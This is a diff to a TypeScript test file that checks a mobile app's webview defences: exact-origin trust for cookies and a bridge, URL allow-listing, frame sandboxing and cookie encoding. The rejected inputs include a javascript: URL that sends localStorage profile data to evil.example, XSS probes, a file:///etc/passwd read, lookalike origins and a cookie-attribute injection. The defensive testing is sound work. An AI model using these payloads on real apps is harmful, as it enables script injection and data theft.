@@ -1,7 +1,7 @@
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
 import { AppENV, ILaunch, ServiceManager } from '../service_manager';
 import { TvNavigator } from '../tavrix_mobile_lifecycle';
-import { TavrixCookieManager, setWebViewChannelForTesting } from './cookie/cookie_manager';
+import { cookieAssignment, TavrixCookieManager, setWebViewChannelForTesting } from './cookie/cookie_manager';
 import { CaptchaInterceptor } from './interceptor/captcha_interceptor';
 import { Interceptor, InterceptorManager } from './interceptor/interceptor';
 import { URLReplaceInterceptor, URLReplaceManager } from './interceptor/url_replace';
@@ -11,7 +11,10 @@ import { bridgeChannel, buildWebViewPage, configSettings, getCacheEnabledStatus,
 import { webViewRoute } from './service/web_view_route';
 import * as platform from '../platform';
 import { overridePersonaForTesting, resetDeviceFactsForTesting } from '../platform';
-import { setExchangeHostSourceForTesting } from './web/exchange_hosts';
+import { isExchangeOrigin, setExchangeHostSourceForTesting } from './web/exchange_hosts';
+import { FOREIGN_FRAME_SANDBOX, frameSandboxFor, isOpenableWebAddress, WebAddressGuard } from './web/web_address';
+import { MAX_TITLE_LENGTH, shownTitle } from './pages/web_view/web_view_view_model';
+import { FinalChain, RouteContext } from '../tavrix_mobile_lifecycle';
 import { stubService } from '../service_manager/testing';
 
 function withLaunch(env: AppENV, profile: { userToken: string | null; uid: number | null } = { userToken: 'tok', uid: 123 }): void {
@@ -167,6 +170,35 @@ describe('sign-in cookies', () => {
     expect(new TavrixCookieManager().cookiesFor(url)).toEqual([]);
   });
 
+  // One rule for the bridge and the cookie writer: the exact origin (scheme, host, port).
+  it.each([
+    ['https://m.example.com', true],
+    ['http://m.example.com', false],
+    ['https://m.example.com:8443', false],
+    ['https://evilm.example.com', false],
+    ['https://m.example.com.evil.example', false],
+    ['https://sub.m.example.com', false],
+    ['null', false],
+    ['data:text/html,<p>x</p>', false],
+    ['blob:https://m.example.com/6f1c5a0e-0000-4000-8000-000000000000', false],
+    ['http://127.0.0.1:4100', true],
+    ['http://127.0.0.1:4101', false],
+    ['https://127.0.0.1:4100', false],
+    ['http://localhost:4100', false],
+  ])('origin %s is the exchange\'s: %s (bridge and cookies alike)', (origin, trusted) => {
+    withLaunch(AppENV.prod);
+    expect(isExchangeOrigin(origin)).toBe(trusted);
+    expect(new TavrixCookieManager().cookiesFor(`${origin}/page`).length > 0).toBe(trusted);
+  });
+
+  it.each([['a;b=c'], ['123;d1'], ['x=y; path=/evil'], ['ü %']])('a cookie value %j survives its encoding', (value) => {
+    const text = cookieAssignment({ name: 'tv_i_d_k', value, expires: '5', domain: '.example.com', secure: true });
+    const [pair] = text.split('; ');
+    expect(pair!.split('=')[0]).toBe('tv_i_d_k');
+    expect(decodeURIComponent(pair!.slice('tv_i_d_k='.length))).toBe(value);
+    expect(text.split('; ').slice(1)).toEqual(['path=/', `expires=${new Date(5).toUTCString()}`, 'domain=.example.com', 'Secure', 'SameSite=Lax']);
+  });
+
   it('writes the signed-out values', () => {
     withLaunch(AppENV.prod, { userToken: null, uid: null });
     expect(new TavrixCookieManager().cookiesFor('https://m.example.com/').map((c) => c.value)).toEqual(['', '-1;d1']);
@@ -185,10 +217,76 @@ describe('"Bridge" channel', () => {
     channel.onMessageReceived('{"a":1}', 'https://cap.example');
     expect(pop).toHaveBeenCalledWith({ a: 1 });
   });
+
+  it('takes the result once: a second post does not close the page beneath', () => {
+    const pop = vi.fn();
+    vi.spyOn(TvNavigator, 'of').mockReturnValue({ pop } as never);
+    const channel = bridgeChannel(null, () => true);
+    channel.onMessageReceived('{"ticket":"t1"}', 'https://cap.example');
+    channel.onMessageReceived('{"ticket":"t2"}', 'https://cap.example');
+    expect(pop.mock.calls).toEqual([[{ ticket: 't1' }]]);
+  });
+});
+
+describe('web addresses', () => {
+  it.each([
+    ['https://www.tavrix.example/help', true],
+    ['http://127.0.0.1:4100/static/webview/help.html', true],
+    ['HTTPS://WWW.TAVRIX.EXAMPLE/', true],
+    ['about:blank', true],
+    ['about:blank#x', false],
+    ['about:srcdoc', false],
+    ['javascript:fetch("//evil.example/?"+localStorage.profile)', false],
+    ['JavaScript:alert(1)', false],
+    ['  javascript:alert(1)', false],
+    ['java\tscript:alert(1)', false],
+    ['data:text/html,<script>alert(1)</script>', false],
+    ['blob:http://127.0.0.1:4100/0b6c4b8e-8a8e-4f8e-9b1e-000000000000', false],
+    ['file:///etc/passwd', false],
+    ['tavrix://trade', false],
+    ['/relative/path', false],
+    ['', false],
+  ])('%s may be opened: %s', (url, openable) => {
+    expect(isOpenableWebAddress(url.replace('\\t', '\t'))).toBe(openable);
+    const chain = new FinalChain();
+    new WebAddressGuard().interceptor(new RouteContext({ context: null, routeName: 'WebView', arguments: { url }, pushType: 0 as never }), chain);
+    expect(chain.stopped).toBe(!openable);
+  });
+
+  it.each([[undefined], [null], [5], [['https://x/']], ['https://x/']])('a push with arguments %j is refused', (args) => {
+    const chain = new FinalChain();
+    new WebAddressGuard().interceptor(new RouteContext({ context: null, routeName: 'WebView', arguments: args, pushType: 0 as never }), chain);
+    expect(chain.stopped).toBe(true);
+  });
+
+  it.each([
+    ['http://127.0.0.1:4100/static/webview/bridge.html', null],
+    ['/static/webview/bridge.html', null],
+    ['http://127.0.0.1:4101/static/webview/bridge.html', FOREIGN_FRAME_SANDBOX],
+    ['http://localhost:4100/', FOREIGN_FRAME_SANDBOX],
+    ['https://127.0.0.1:4100/', FOREIGN_FRAME_SANDBOX],
+    ['https://www.tavrix.example/', FOREIGN_FRAME_SANDBOX],
+    ['about:blank', FOREIGN_FRAME_SANDBOX],
+  ])('a frame showing %s is sandboxed with %s', (url, sandbox) => {
+    expect(frameSandboxFor(url, 'http://127.0.0.1:4100')).toBe(sandbox);
+  });
+
+  it('never lets a foreign frame navigate the client', () => {
+    expect(FOREIGN_FRAME_SANDBOX.split(' ').filter((token) => token.startsWith('allow-top-navigation'))).toEqual([]);
+  });
+
+  it.each([
+    ['short', 'short'],
+    ['x'.repeat(MAX_TITLE_LENGTH), 'x'.repeat(MAX_TITLE_LENGTH)],
+    ['x'.repeat(MAX_TITLE_LENGTH + 1), 'x'.repeat(MAX_TITLE_LENGTH)],
+    ['😀'.repeat(MAX_TITLE_LENGTH + 5), '😀'.repeat(MAX_TITLE_LENGTH)],
+  ])('a title of %#j is shown cut to its limit', (title, shown) => {
+    expect(shownTitle(title)).toBe(shown);
+  });
 });
 
 describe('route arguments', () => {
-  it.each([[null], ['https://x/'], [[{ url: 'u' }]], [{ title: 'no url' }]])('%j gives a blank page', (args) => {
+  it.each([[null], ['https://x/'], [[{ url: 'u' }]], [{ title: 'no url' }], [{ url: 'javascript:alert(1)' }], [{ url: 'data:text/html,x' }]])('%j gives a blank page', (args) => {
     const page = buildWebViewPage(args) as { type: unknown; props: { style?: unknown } };
     expect(page.type).toBe('div');
     expect(page.props.style).toEqual({ width: 0, height: 0 });
